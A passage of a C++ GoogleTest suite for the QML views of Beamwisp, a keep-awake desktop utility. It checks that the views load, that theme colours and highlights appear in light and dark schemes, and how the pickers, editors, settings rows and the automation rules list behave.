          {"hoursMax", 2},
          {"legendVisible", false},
          {"empty", false},
          {"emptyText", "No time kept awake"},
          {"accessibleName", "Time kept awake over the last 7 days"}}},
        {"SettingsForm.qml", {}},
        {"SettingsSection.qml", {{"header", "Display"}, {"footer", "Applies to new sessions."}}},
        {"SettingsRow.qml", {{"title", "Stop In"}, {"description", "Shown on a session with no end time."}}},
        {"SettingsToggleRow.qml", {{"title", "Keep display on"}, {"setting", QVariant::fromValue(&flagSetting)}}},
        {"SettingsStepperRow.qml",
         {{"title", "After 10 min idle"}, {"from", 1}, {"to", 120}, {"setting", QVariant::fromValue(&minutesSetting)}}},
        {"SessionRow.qml", {{"model", QVariant::fromValue(&sessionRow)}}},
        {"SessionRowLabel.qml", {{"primary", "1h 05m left"}, {"secondary", "Until 15:30 today"}}},
        {"StopInMenu.qml", {{"model", QVariant::fromValue(&sessionRow)}}},
        {"DurationSection.qml", {{"model", QVariant::fromValue(&durations)}}},
        {"ChangeDurationSection.qml", {{"model", QVariant::fromValue(&durations)}}},
        {"DisplayRow.qml", {{"model", QVariant::fromValue(&display)}}},
        {"BeamSwitch.qml", {{"text", "Keep Display On"}}},
        {"PanelView.qml", panelModels()},
        {"PanelHeader.qml", {{"model", QVariant::fromValue(&header)}}},
        {"HolderList.qml", {{"model", QVariant::fromValue(&holders)}}},
        {"HolderRow.qml",
         {{"holder", QVariantMap{{"id", "rule:wifi"},
                                 {"symbol", "bolt"},
                                 {"appID", ""},
                                 {"label", "Office Wi-Fi"},
                                 {"time", "9:30\u202fAM"},
                                 {"accessibleValue", "Until 9:30\u202fAM"}}}}},
        {"MoreSection.qml",
         {{"model", QVariant::fromValue(&more)},
          {"display", QVariant::fromValue(&display)},
          {"explainer", QVariant::fromValue(&section)},
          {"isOpen", true}}},
        {"AutomationSwitch.qml", {{"model", QVariant::fromValue(&automationSwitch)}}},
        {"ToggleRow.qml",
         {{"symbol", "lock"},
          {"title", "End When Screen Locks"},
          {"help", "Ends your session when the screen locks."}}},
        {"PausedNotice.qml",
         {{"explanation", "Paused at 12% battery. Will resume when you plug in."}, {"symbol", "battery.25percent"}}},
        {"OverrideNote.qml", {{"text", "Safety pause skipped until 17:30"}}},
        {"OnboardingView.qml", {{"model", QVariant::fromValue(&onboarding)}}},
        {"IconLegend.qml", {{"cells", onboarding.legend()}}},
        {"SetupCard.qml", {{"setup", onboarding.setups().value(2)}}},
        {"CardEntrance.qml", {{"delay", 0.12}}},
        {"OnboardingLoginRow.qml",
         {{"item", QVariant::fromValue(&loginItem)}, {"title", "Launch at login"}, {"approval", "Allow Beamwisp."}}},
        {"OnboardingNotificationsRow.qml", {{"model", QVariant::fromValue(onboarding.notifications())}}},
    };
    // merge() moves over only the entries whose file has no case yet, so an entry in the table
    // above wins over one of the same name in these maps.
    properties.merge(agentViews());
    properties.merge(automationSections());
    properties.merge(ruleEditor.loadCases());
    // The list comes from the module's resources and not from the table, so a new QML file fails
    // below until it gets a load case.
    const auto files = QDir(QStringLiteral(":/qt/qml/Beamwisp")).entryList({QStringLiteral("*.qml")});
    // An empty listing, from a wrong path or missing resources, would otherwise pass without
    // loading anything.
    ASSERT_FALSE(files.isEmpty());
    for (const auto& file : files) {
        SCOPED_TRACE(file.toStdString());
        // Ends the test here, since at() below would throw for a missing key.
        ASSERT_TRUE(properties.count(file)) << "a QML file without a load case";
        QQuickItem* view = make(file, properties.at(file));
        EXPECT_NE(view, nullptr);
        // Every control takes the program's look: none of the stock style's is left.
        if (view) {
            EXPECT_EQ(test::stockControls(view), QStringList());
        }
    }
}

// The check above finds the stock style's controls, also inside a pop-up, and what draws Qt's
// palette highlight, a control or a list's delegate; it leaves the program's own alone, chosen,
// on, pointed at and focused as they are, whose highlights are the theme's.
TEST_F(ViewsLoadTest, TheStockStylesControlsAreFound) {
    // Each object below has a name of its own, so the check can be held to finding exactly these.
    // The list has three rows and only the current one, number 1, takes the palette's highlight.
    QQmlComponent stock(&views.engine);
    stock.setData("import QtQuick\nimport QtQuick.Controls\n"
                  "Item { Switch { objectName: \"plain\" }\n"
                  "       Popup { contentItem: Column { TextField { objectName: \"inPopup\" } } }\n"
                  "       Text { objectName: \"withTip\"; ToolTip.text: \"Help\" }\n"
                  "       Rectangle { objectName: \"paletteFill\"; color: palette.highlight }\n"
                  "       TextInput { objectName: \"paletteSelection\"; selectionColor: palette.highlight }\n"
                  "       ListView { width: 100; height: 60; model: 3; currentIndex: 1\n"
                  "                  delegate: Rectangle { objectName: \"row\" + index; width: 100; height: 20\n"
                  "                      color: ListView.isCurrentItem ? palette.highlight : \"transparent\" } } }",
                  QUrl());
    QQuickItem* view = views.make(stock);
    ASSERT_NE(view, nullptr);
    QCoreApplication::processEvents();  // the list makes its delegates as it is laid out
    const QStringList found = test::stockControls(view);
    // The quotes belong to the search, so a name is matched whole. Exactly one hit also means that
    // nothing is reported twice.
    for (const char* name :
         {"\"plain\"", "\"inPopup\"", "\"withTip\"", "\"paletteFill\"", "\"paletteSelection\"", "\"row1\""})
        EXPECT_EQ(found.filter(name).size(), 1) << name << " in " << found.join(", ").toStdString();
    // Row 0 comes from the same delegate but is not current, so its colour is transparent. The
    // check goes by the colour drawn and not by the kind of item.
    EXPECT_EQ(found.filter("\"row0\"").size(), 0) << found.join(", ").toStdString();

    QQmlComponent own(&views.engine);
    // Puts the program's controls into the states where a stock one would show the palette's
    // highlight: checked, highlighted, prominent, ringed. None may be reported.
    own.setData("import QtQuick\nimport Vorlanex\nimport Beamwisp\n"
                "Column { BeamSwitch { checked: true } VorlanexSwitch { checked: true } VorlanexSwitch {}"
                " VorlanexComboBox { model: [\"One\"] } VorlanexTextField {} VorlanexFieldBackground { ring: true }"
                " VorlanexSpinBox {} VorlanexButton { prominent: true } LinkButton { text: \"More\" }"
                " VorlanexMenu { VorlanexMenuItem {} VorlanexMenuSeparator {} }"
                " VorlanexMenuItem { highlighted: true; checkable: true; checked: true }"
                " VorlanexDialog { footer: VorlanexDialogButtonBox {} } VorlanexPopup {} VorlanexScrollView {}"
                " VorlanexBusyIndicator {} Text { VorlanexToolTip { text: \"Help\" } } }",
                QUrl());
    QQuickItem* themed = views.make(own);
    ASSERT_NE(themed, nullptr);
    // Comparing the joined names, not the count, prints the offenders when this fails.
    EXPECT_EQ(test::stockControls(themed).join(", ").toStdString(), "");
}

// The settings' controls draw in the theme's colours, light and dark.
TEST_F(ViewsLoadTest, TheSettingsControlsTakeTheThemesColoursInBothSchemes) {
    // Indexed by `dark`: 0 holds the light field's colour and 1 the dark one's, to be compared
    // after the loop.
    QColor fields[2];
    for (const bool dark : {false, true}) {
        SCOPED_TRACE(dark ? "dark" : "light");
        desktop.setDesktop({.dark = dark});
        QQuickItem* tab = make("GeneralSettings.qml", {{"model", QVariant::fromValue(&general)}});
        ASSERT_NE(tab, nullptr);
        auto* picker = itemsNamed(tab, QStringLiteral("leftClick")).value(0);
        ASSERT_NE(picker, nullptr);
        // The scope holds the colours in force for this item. They are read from the view itself,
        // so the test compares with what the view was given and not with a fresh look at the
        // theme.
        const auto* scope = qobject_cast<vorlanex::ThemeScope*>(qmlAttachedPropertiesObject<vorlanex::ThemeScope>(tab));
        ASSERT_NE(scope, nullptr);
        ASSERT_EQ(scope->dark(), dark);
        // Text and background are parts of the control that its style fills in, and they are
        // reached by property because the control's C++ class is not public in Qt.
        auto* text = picker->property("contentItem").value<QQuickItem*>();
        auto* background = picker->property("background").value<QQuickItem*>();
        ASSERT_NE(text, nullptr);
        ASSERT_NE(background, nullptr);
        EXPECT_EQ(text->property("color").value<QColor>(), scope->colors().text);
        fields[dark] = background->property("color").value<QColor>();
        // Laid over the window, a field is dark in the dark scheme and light in the light one.
        const QColor window = scope->colors().background;
        // The field's colour may be see-through, so it is blended with the window by hand: alpha
        // times the field plus (1 - alpha) times the window, per channel. White at 0.1 over black
        // gives 0.1, which is dark, although the field's own colour is white.
        const double alpha = fields[dark].alphaF();
        const double lightness = QColor::fromRgbF(alpha * fields[dark].redF() + (1 - alpha) * window.redF(),
                                                  alpha * fields[dark].greenF() + (1 - alpha) * window.greenF(),
                                                  alpha * fields[dark].blueF() + (1 - alpha) * window.blueF())
                                     .lightnessF();
        EXPECT_EQ(lightness < 0.5, dark) << lightness;
    }
    // Catches a colour that stays the same in both schemes.
    EXPECT_NE(fields[false], fields[true]);
}

// The items below `item`, in the scene and in their pop-ups, that pass `test`.
QList<QQuickItem*> itemsWhere(QQuickItem* item, const std::function<bool(QQuickItem*)>& test) {
    // Walks depth first and puts an item before the items below it. A null item gives an empty
    // list, so the recursion needs no check for a pop-up without content.
    QList<QQuickItem*> found;
    if (!item) return found;
    if (test(item)) found.append(item);
    for (QQuickItem* child : item->childItems()) found.append(itemsWhere(child, test));
    // A pop-up is not among its control's child items: it is a separate object whose content is
    // shown in the window's overlay. It is therefore followed through the control's `popup`
    // property.
    if (auto* popup = item->property("popup").value<QObject*>())
        found.append(itemsWhere(popup->property("contentItem").value<QQuickItem*>(), test));
    return found;
}

// Every highlight is the theme's, in both schemes and every colour theme, and none is Qt's palette
// highlight: the entry the keyboard points at in a pop-up list and the chosen app, with their
// text. The views draw the theme's readable colours: the edges that stand off the ground (a
// field's, an off switch's, the program's switch tint) and the import review's warning.
TEST_F(ViewsLoadTest, HighlightsAndEdgesAreTheThemesInEveryThemeAndScheme) {
    using vorlanex::VorlanexAppearanceMode;
    // Chooses the second application, so each chooser made below has one chosen row.
    appPicker.setCurrent(1);
    // The sheet takes a function for the line count, so one is made in the engine; here it returns
    // no text. One command is enough to make the warning appear.
    const QVariantMap review{
        {"review", QVariantMap{{"fileName", "a.beamwisp.json"},
                               {"summary", "1 change from a.beamwisp.json"},
                               {"changes", QVariantList{}},
                               {"commands", QVariantList{QVariantMap{
                                                {"heading", "When a session ends"}, {"value", "make"}, {"lines", ""}}}},
                               {"note", ""}}},
        {"title", "Import Settings?"},
        {"commandsWarning", "This file runs commands on your computer. Import only if you trust it."},
        {"lineCountText", QVariant::fromValue(views.engine.evaluate("lines => ''"))}};
    for (const auto& theme : vorlanex::VorlanexTheme::catalog()) {
        // Only the two fixed modes are set, so the result does not depend on the desktop's own
        // scheme.
        for (const auto mode : {VorlanexAppearanceMode::light, VorlanexAppearanceMode::dark}) {
            SCOPED_TRACE(theme.id + (mode == VorlanexAppearanceMode::dark ? ", dark" : ", light"));
            store.setThemeID(theme.id);
            store.setMode(mode);
            QQuickItem* tab = make("GeneralSettings.qml", {{"model", QVariant::fromValue(&general)}});
            QQuickItem* chooser = make("AppPickerView.qml", {{"model", QVariant::fromValue(&appPicker)}});
            QQuickItem* sheet = make("ImportReviewSheet.qml", review);
            ASSERT_TRUE(tab && chooser && sheet);
            const auto* scope =
                qobject_cast<vorlanex::ThemeScope*>(qmlAttachedPropertiesObject<vorlanex::ThemeScope>(tab));
            ASSERT_NE(scope, nullptr);
            const vorlanex::VorlanexColors colors = scope->colors();
            // The comparisons below prove something only if the theme's highlight differs from
            // Qt's.
            EXPECT_NE(colors.highlight, QGuiApplication::palette().color(QPalette::Highlight));

            auto* picker = itemsNamed(tab, QStringLiteral("leftClick")).value(0);
            ASSERT_NE(picker, nullptr);
            auto* popup = picker->property("popup").value<QObject*>();
            ASSERT_NE(popup, nullptr);
            // Called by name, as with the other controls, because the pop-up's C++ class is not
            // public.
            QMetaObject::invokeMethod(popup, "open");
            QMetaObject::invokeMethod(picker, "incrementCurrentIndex");  // the keyboard's highlight moves
            // Searches anew at each call, since the entries of the pop-up are made when it opens.
            // The result is null until one is highlighted.
            const auto lit = [&] {
                return itemsWhere(picker,
                                  [](QQuickItem* item) {
                                      return item->inherits("QQuickMenuItem") && item->property("highlighted").toBool();
                                  })
                    .value(0);
            };
            // Waits for the highlight to appear; the entry is read only after that, so the two
            // lookups below are never null.
            ASSERT_TRUE(test::eventually([&] { return lit() != nullptr; }));
            EXPECT_EQ(lit()->property("background").value<QQuickItem*>()->property("color").value<QColor>(),
                      colors.highlight);
            EXPECT_EQ(lit()->property("contentItem").value<QQuickItem*>()->property("color").value<QColor>(),
                      colors.highlightedText);

            // `border` is a grouped property: an object of its own that holds the colour.
            const auto border = [](QQuickItem* item) {
                return item->property("border").value<QObject*>()->property("color").value<QColor>();
            };
            EXPECT_EQ(border(picker->property("background").value<QQuickItem*>()), colors.controlBorder);
            auto* countdownSwitch =
                itemsNamed(itemsNamed(tab, QStringLiteral("showCountdown")).value(0), QStringLiteral("switch"))
                    .value(0);
            ASSERT_NE(countdownSwitch, nullptr);
            // The edge expected below is the one of a switch that is off, so this must hold first.
            ASSERT_FALSE(countdownSwitch->property("checked").toBool());
            EXPECT_EQ(border(countdownSwitch->property("indicator").value<QQuickItem*>()),
                      vorlanex::VorlanexFlat::switchEdge(scope->dark(), false));
            const QColor tint = countdownSwitch->property("tint").value<QColor>();
            // The tint must stand out on each of the three grounds of the theme, not only on the
            // one under this tab.
            for (const QColor& ground : {colors.background, colors.surface, colors.elevated})
                EXPECT_GE(vorlanex::Contrast::ratio(tint, ground), vorlanex::Contrast::boundaryMinimum)
                    << tint.name().toStdString() << " on " << ground.name().toStdString();
            auto* warning = itemsNamed(sheet, QStringLiteral("warning")).value(0);
            ASSERT_NE(warning, nullptr);
            EXPECT_EQ(warning->property("color").value<QColor>(), colors.warningText);

            // Other items have a `selected` property too. Those made by a list also carry
            // `modelData`, so the two together pick out the chooser's row.
            const auto chosen = itemsWhere(chooser, [](QQuickItem* item) {
                return item->property("selected").toBool() && item->property("modelData").isValid();
            });
            ASSERT_EQ(chosen.size(), 1);
            EXPECT_EQ(chosen.front()->property("color").value<QColor>(), colors.highlight);
            EXPECT_EQ(itemsNamed(chosen.front(), QStringLiteral("appName")).value(0)->property("color").value<QColor>(),
                      colors.highlightedText);

            EXPECT_EQ(test::stockControls(tab).join(", ").toStdString(), "");
            EXPECT_EQ(test::stockControls(chooser).join(", ").toStdString(), "");
            // The pop-up is closed before the tab that owns it is deleted.
            QMetaObject::invokeMethod(popup, "close");
            // Views stay in the window until the fixture ends, so these three are deleted in each
            // round, or those of all themes and modes would pile up.
            delete tab;
            delete chooser;
            delete sheet;
        }
    }
    store.setThemeID(vorlanex::VorlanexTheme::defaultID);
    store.setMode(VorlanexAppearanceMode::system);
}

// Their colours and tints differ by appearance: each loads light and dark, with and without
// increased contrast, without a warning.
TEST_F(ViewsLoadTest, TheAgentViewsLoadInEveryAppearance) {
    // Two schemes times two contrasts: the views are made four times, each time from scratch.
    for (const bool dark : {false, true}) {
        for (const bool contrast : {false, true}) {
            SCOPED_TRACE(std::string(dark ? "dark" : "light") + (contrast ? ", increased contrast" : ""));
            desktop.setDesktop({.dark = dark, .increasedContrast = contrast});
            // Makes sure the change has reached the store before the views are made; otherwise
            // four rounds could test one appearance.
            ASSERT_EQ(store.environment().dark(), dark);
            for (const auto& [file, properties] : agentViews()) {
                SCOPED_TRACE(file.toStdString());
                EXPECT_NE(make(file, properties), nullptr);
            }
        }
    }
}

// Off, only the first switch and the event hooks show; on, "No agents running" stands between
// the switches and "Each Agent", which opens on the catalogue.
TEST_F(ViewsLoadTest, TheAgentsSectionShowsWhatFollowsTheSwitchOnlyWhileItIsOn) {
    QQuickItem* view = make("AgentsSettingsSection.qml", automationSections().at("AgentsSettingsSection.qml"));
    ASSERT_NE(view, nullptr);
    // Finds the first item of that name, or null, anywhere below the section.
    const auto named = [view](const char* name) { return itemsNamed(view, QString::fromLatin1(name)).value(0); };
    QQuickItem* recap = named("recapRow");
    QQuickItem* none = named("noSessions");
    QQuickItem* eachAgent = named("eachAgent");
    QQuickItem* hooksView = named("agentHooksSection");
    QQuickItem* events = named("eventHooksSection");
    // Rows that do not show are still made, so they can be looked up once here and followed
    // through the switch.
    ASSERT_TRUE(recap && none && eachAgent && hooksView && events);
    // The key is absent at first, which counts as off.
    for (auto* item : {recap, none, eachAgent, hooksView}) EXPECT_FALSE(item->isVisible());
    EXPECT_TRUE(events->isVisible());

    // Writing the setting is all it takes: the section follows without the event loop running.
    defaults->set(BeamwispDefaults::agentsEnabled, true);
    for (auto* item : {recap, none, eachAgent, hooksView, events}) EXPECT_TRUE(item->isVisible());
    EXPECT_EQ(none->property("text").toString(), "No agents running");
    // Measured in the scene, since the three items need not share a parent.
    const auto top = [](QQuickItem* item) { return item->mapToScene(QPointF(0, 0)).y(); };
    // Once the layouts have placed the rows that just showed.
    EXPECT_TRUE(test::eventually([&] { return top(recap) < top(none) && top(none) < top(eachAgent); }));
    EXPECT_TRUE(itemsNamed(view, QStringLiteral("trackingPicker")).isEmpty()) << "closed at first";
    // Emits the click signal by name, so the handler runs without aiming the mouse at the button.
    QMetaObject::invokeMethod(named("eachAgentToggle"), "clicked");
    // Opening makes one picker for each kind of agent in the catalogue, so this holds when a kind
    // is added.
    EXPECT_EQ(itemsNamed(view, QStringLiteral("trackingPicker")).size(),
              static_cast<qsizetype>(AgentKind::catalog().size()));
    defaults->removeObject(BeamwispDefaults::agentsEnabled);
}

// The keyboard stays in the search field: typing filters, the arrows move the selection, Return
// chooses it; Escape only closes.
TEST_F(ViewsLoadTest, TheAppChooserFiltersAsTypedAndChoosesWithTheKeyboard) {
    QQuickItem* view = make("AppPickerView.qml", {{"model", QVariant::fromValue(&appPicker)}});
    ASSERT_NE(view, nullptr);
    auto* search = itemsNamed(view, QStringLiteral("search")).value(0);
    auto* list = itemsNamed(view, QStringLiteral("list")).value(0);
    auto* choose = itemsNamed(view, QStringLiteral("choose")).value(0);
    ASSERT_TRUE(search && list && choose);
    // Keys go to the item with active focus, and an item has that only in an active window.
    // Activation can take a moment, hence the wait.
    views.window->requestActivate();
    EXPECT_TRUE(test::eventually([&] { return search->hasActiveFocus(); }));
    EXPECT_EQ(list->property("count").toInt(), 3);
    // The list makes its rows as it is laid out, so the count can be right before the rows exist.
    EXPECT_TRUE(test::eventually([&] { return itemsNamed(view, QStringLiteral("appIcon")).size() == 3; }));
    // All three names contain an "r", so this shows that typing reaches the query without yet
    // taking a row away.
    for (const char key : std::string_view("r")) QTest::keyClick(views.window.get(), key);
    EXPECT_EQ(appPicker.query(), QStringLiteral("r"));
    EXPECT_EQ(list->property("count").toInt(), 3);
    // From the first row: 0, 1, 2 and back to 1, which is Terminal. The search field keeps the
    // focus meanwhile, as the typing further down shows.
    QTest::keyClick(views.window.get(), Qt::Key_Down);
    QTest::keyClick(views.window.get(), Qt::Key_Down);
    QTest::keyClick(views.window.get(), Qt::Key_Up);
    EXPECT_EQ(list->property("currentIndex").toInt(), 1);
    // The query is now "r m" and each word must occur somewhere in the name. Terminal and
    // Thunderbird Mail have both letters; Firefox ESR has no "m".
    for (const char key : std::string_view(" m")) QTest::keyClick(views.window.get(), key);
    EXPECT_EQ(list->property("count").toInt(), 2) << "Terminal and Thunderbird Mail";
    EXPECT_TRUE(choose->isEnabled());
    QTest::keyClick(views.window.get(), Qt::Key_Return);
    // Terminal was row 1 of three and is now row 0 of two. That it is still the one chosen shows
    // that the selection follows the application and not the row number.
    EXPECT_EQ(appsChosen, std::vector<std::string>{"org.gnome.Terminal"});
    EXPECT_EQ(appPickerCloses, 1);
    // The choice has been made, so the button is off and a second click cannot choose again.
    EXPECT_FALSE(choose->isEnabled());
    // Removed so that the keys below reach the second chooser's search field.
    delete view;

    // A fresh model, because the first has already made its choice. Both write to the same
    // counters.
    AppPickerModel other{{{"firefox-esr", "Firefox ESR"}},
                         [this](const AppPickerModel::App& app) { appsChosen.push_back(app.bundleID); },
                         [this] { ++appPickerCloses; }};
    // Declared after `other`, so the view is destroyed before the model it shows.
    std::unique_ptr<QQuickItem> second(make("AppPickerView.qml", {{"model", QVariant::fromValue(&other)}}));
    ASSERT_NE(second, nullptr);
    QTest::keyClick(views.window.get(), Qt::Key_Escape);
    // The second close comes from Escape, and the list of chosen applications has not grown.
    EXPECT_EQ(appPickerCloses, 2);
    EXPECT_EQ(appsChosen.size(), 1u);
}

TEST_F(ViewsLoadTest, TheProcessPickerSaysLoadingThenListsAndActsOnTheSelection) {
    QQuickItem* view = make("ProcessPickerView.qml", {{"model", QVariant::fromValue(&picker)}});
    ASSERT_NE(view, nullptr);
    auto* search = view->findChild<QQuickItem*>(QStringLiteral("search"));
    auto* list = view->findChild<QQuickItem*>(QStringLiteral("list"));
    auto* empty = view->findChild<QQuickItem*>(QStringLiteral("empty"));
    auto* keepAwake = view->findChild<QQuickItem*>(QStringLiteral("keepAwake"));
    ASSERT_TRUE(search && list && empty && keepAwake);
    // Plain focus is enough here: it says which field would take the keys, without the window
    // being active.
    EXPECT_TRUE(search->hasFocus());
    EXPECT_TRUE(empty->isVisible());
    EXPECT_EQ(empty->property("text").toString(), QStringLiteral("Loading…"));
    EXPECT_FALSE(keepAwake->isEnabled());

    // Loading starts with this call. Until then the view says "Loading…", which is a state apart
    // from having no matches.
    picker.shown();
    EXPECT_EQ(list->property("count").toInt(), 2);
    EXPECT_FALSE(empty->isVisible());
    picker.setQuery(QStringLiteral("nothing like it"));
    EXPECT_EQ(empty->property("text").toString(), QStringLiteral("No matching processes"));
    picker.setQuery(QStringLiteral("vim"));  // one match: Return acts on it
    // No row has been selected; a single match is enough for the button.
    EXPECT_TRUE(keepAwake->isEnabled());
    picker.setQuery(QString());
    // The selection is a process number, 10 being `make` in the fixture's tree. It is set after
    // the query is cleared, with both processes listed.
    picker.setSelection(10);
    EXPECT_TRUE(keepAwake->isEnabled());
    QMetaObject::invokeMethod(keepAwake, "clicked");
    EXPECT_EQ(pickerCloses, 1);
    // Acting on a process also clears the selection; 0 stands for none.
    EXPECT_EQ(picker.selection(), 0);
    // The counterpart of shown(), called when the view goes away.
    picker.removed();
}

TEST_F(ViewsLoadTest, TheCustomEditorFollowsWhatIsTyped) {
    QQuickItem* editor = make("CustomEditor.qml", {{"model", QVariant::fromValue(&custom)}});
    ASSERT_NE(editor, nullptr);
    auto* field = editor->findChild<QQuickItem*>(QStringLiteral("field"));
    auto* start = editor->findChild<QQuickItem*>(QStringLiteral("start"));
    auto* warning = editor->findChild<QQuickItem*>(QStringLiteral("warning"));
    ASSERT_TRUE(field && start && warning);
    EXPECT_TRUE(field->hasFocus());
    // An empty field cannot be started, just like one that cannot be read, but only the second
    // gets the warning below.
    EXPECT_FALSE(start->isEnabled());
    custom.setText(QStringLiteral("abc"));
    EXPECT_FALSE(start->isEnabled());
    EXPECT_TRUE(warning->isVisible());
    // A bare number is read as minutes, so 90 arrives in the callback as 90.
    custom.setText(QStringLiteral("90"));
    EXPECT_TRUE(start->isEnabled());
    EXPECT_FALSE(warning->isVisible());
    QMetaObject::invokeMethod(start, "clicked");
    EXPECT_EQ(customStarts, std::vector<long long>{90});
    // Starting empties the field, ready for the next entry.
    EXPECT_EQ(field->property("text").toString(), QString());
}

TEST_F(ViewsLoadTest, ABoundSettingsRowFollowsItsKeyAndWritesIt) {
    QQuickItem* toggle = make("SettingsToggleRow.qml", {{"setting", QVariant::fromValue(&flagSetting)}});
    QQuickItem* stepper =
        make("SettingsStepperRow.qml", {{"from", 1}, {"to", 120}, {"setting", QVariant::fromValue(&minutesSetting)}});
    // Both must exist before their inner controls are looked up.
    ASSERT_TRUE(toggle && stepper);
    auto* control = toggle->findChild<QQuickItem*>(QStringLiteral("switch"));
    auto* spin = stepper->findChild<QQuickItem*>(QStringLiteral("stepper"));
    ASSERT_TRUE(control && spin);
    // The fallbacks while the keys are absent.
    EXPECT_FALSE(control->property("checked").toBool());
    EXPECT_EQ(spin->property("value").toInt(), 10);
    // Written elsewhere: the controls follow at once.
    defaults->set("test.flag", true);
    defaults->set("test.minutes", 42LL);
    // No events are processed in between: the stored setting tells its row within the call to
    // set().
    EXPECT_TRUE(control->property("checked").toBool());
    EXPECT_EQ(spin->property("value").toInt(), 42);
    // Toggled here: the key is written at once.
    QMetaObject::invokeMethod(control, "toggle");
    // toggle() changes the switch but does not send `toggled`, which Qt keeps for changes made by
    // the user. The row writes its key on that signal, so the test sends it.
    QMetaObject::invokeMethod(control, "toggled");
    EXPECT_EQ(defaults->object("test.flag"), PropertyListValue(false));
    QMetaObject::invokeMethod(spin, "increase");
    // The same holds for the stepper: increase() moves the value from 42 to 43, and
    // `valueModified` stands for the user having done it.
    QMetaObject::invokeMethod(spin, "valueModified");
    EXPECT_EQ(defaults->object("test.minutes"), PropertyListValue(43LL));
    defaults->removeObject("test.minutes");
    // Without the key the row falls back to the 10 given with the setting, not to the last value
    // shown.
    EXPECT_EQ(spin->property("value").toInt(), 10);
}

TEST_F(ViewsLoadTest, ADisabledRowIconButtonIgnoresClicksButStillExplainsItself) {
    QQuickItem* button = make("RowIconButton.qml", {{"symbol", "minus.circle"}, {"label", "Remove 15 Minutes"}});
    ASSERT_NE(button, nullptr);
    // The signal is declared in QML and has no C++ member to point at, so the spy takes it by its
    // text signature.
    QSignalSpy clicks(button, SIGNAL(clicked()));
    EXPECT_EQ(button->implicitWidth(), 20);
    EXPECT_EQ(button->implicitHeight(), 20);
    // Nothing lays the button out here, so it is given the size it asks for; the click below has
    // to land inside it.
    button->setSize(QSizeF(button->implicitWidth(), button->implicitHeight()));
    views.window->resize(100, 100);
    // The whole frame takes the click, its corner too.
    const QPoint corner = button->mapToScene(QPointF(1, 1)).toPoint();
    QTest::mouseClick(views.window.get(), Qt::LeftButton, {}, corner);
    EXPECT_EQ(clicks.size(), 1);

    button->setEnabled(false);
    QTest::mouseClick(views.window.get(), Qt::LeftButton, {}, corner);
    // Still the one click from before.
    EXPECT_EQ(clicks.size(), 1);
    auto* symbol = button->findChild<QQuickItem*>(QStringLiteral("symbol"));
    ASSERT_NE(symbol, nullptr);
    EXPECT_LT(symbol->opacity(), 1);
    // The disabled button keeps its name for screen readers and its label, and only its symbol is
    // dimmed.
    QAccessibleInterface* element = QAccessible::queryAccessibleInterface(button);
    ASSERT_NE(element, nullptr);
    EXPECT_EQ(element->text(QAccessible::Name), "Remove 15 Minutes");
    EXPECT_EQ(button->property("label").toString(), "Remove 15 Minutes");
}

// The Automation tab shows the agents' and scheduled runs' sections the program gives it.
TEST_F(ViewsLoadTest, TheAutomationTabShowsTheSectionsItIsGiven) {
    AutomationSettingsModel pane{*defaults, {}, context, {}};
    // Each model is passed as a QObject pointer, so the variants hold one type whichever section
    // they carry.
    const auto section = [](QObject* model) { return QVariant::fromValue(model); };
    // The pane takes the models over, so they are created here without an owner of their own.
    pane.adoptSections({
        {"agents", section(new AgentsSettingsSectionModel(*defaults, {}))},
        {"agentHooks", section(new AgentHooksSectionModel(hooks))},
        {"eventHooks", section(new EventHooksSectionModel(*defaults, {}))},
        {"scheduledRuns", section(new ScheduledRunsSectionModel(
                              {[] { return std::vector<ScheduledRun>(); }, [] { return WakeSupport::unknown; },
                               [](ScheduledRun) { return true; }, [](std::string_view) {}},
                              context, [] {}))},
    });
    QQuickItem* tab = make("AutomationSettingsView.qml", {{"model", QVariant::fromValue(&pane)}});
    ASSERT_NE(tab, nullptr);
    // Two slots for four models: the agents' section shows the agent hooks and event hooks within
    // itself.
    for (const char* name : {"agentsSection", "scheduledRunsSection"}) {
        QQuickItem* slot = itemsNamed(tab, QString::fromLatin1(name)).value(0);
        ASSERT_NE(slot, nullptr) << name;
        // The slot's `item` is what it has loaded, and is null when the file failed or no model
        // came.
        EXPECT_NE(slot->property("item").value<QObject*>(), nullptr) << name;
    }
    delete tab;  // before the pane it shows
}

TEST_F(ViewsLoadTest, TheRulesListFollowsTheStoreAndTheEditorSheetOpensAndCancels) {
    QQuickItem* tab = make("AutomationSettingsView.qml", {{"model", QVariant::fromValue(&automation)}});
    ASSERT_NE(tab, nullptr);
    auto* rules = itemsNamed(tab, QStringLiteral("rules")).value(0);
    ASSERT_NE(rules, nullptr);
    auto* caption = itemsNamed(rules, QStringLiteral("footer")).value(0);
    ASSERT_NE(caption, nullptr);
    EXPECT_TRUE(caption->isVisible());
    // The caption explains what rules are, and it shows only while there are none.
    EXPECT_EQ(caption->property("text").toString(),
              "Rules keep your computer awake while their conditions are true, like when it's docked at your desk.");

    // Looked up as a plain object, since only its signal is needed. Sending `triggered` stands for
    // choosing the menu's entry.
    auto* docked = tab->findChild<QObject*>(QStringLiteral("dockedAtDesk"));
    ASSERT_NE(docked, nullptr);
    QMetaObject::invokeMethod(docked, "triggered");
    // Looked up again after each change, because the list can make its rows anew and an old
    // pointer would then be dangling.
    const auto rows = itemsNamed(tab, QStringLiteral("ruleRow"));
    ASSERT_EQ(rows.size(), 1);
    EXPECT_FALSE(caption->isVisible());
    auto* name = itemsNamed(rows[0], QStringLiteral("name")).value(0);
    ASSERT_NE(name, nullptr);
    EXPECT_EQ(name->property("text").toString(), "Docked at desk");
    // Switched off: still listed, the name in the secondary colour.
    const QColor on = name->property("color").value<QColor>();
    // The row only sends the signal; the colour changes because the rule in the store does.
    QMetaObject::invokeMethod(rows[0], "toggled", Q_ARG(bool, false));
    ASSERT_EQ(itemsNamed(tab, QStringLiteral("ruleRow")).size(), 1);
    EXPECT_NE(itemsNamed(itemsNamed(tab, QStringLiteral("ruleRow"))[0], QStringLiteral("name"))[0]
                  ->property("color")
                  .value<QColor>(),
              on);

    auto* sheet = tab->findChild<QObject*>(QStringLiteral("editorSheet"));
    auto* custom = tab->findChild<QObject*>(QStringLiteral("customRule"));
    ASSERT_TRUE(sheet && custom);
    EXPECT_FALSE(sheet->property("visible").toBool());
    QMetaObject::invokeMethod(custom, "triggered");
    EXPECT_TRUE(sheet->property("visible").toBool());
    // The sheet serves new and existing rules alike, and this flag tells the two apart.
    EXPECT_TRUE(automation.editingIsNew());
    QMetaObject::invokeMethod(sheet, "close");
    // Closing the sheet counts as cancelling: editing ends and the next line still finds one rule.
    EXPECT_FALSE(automation.isEditing());
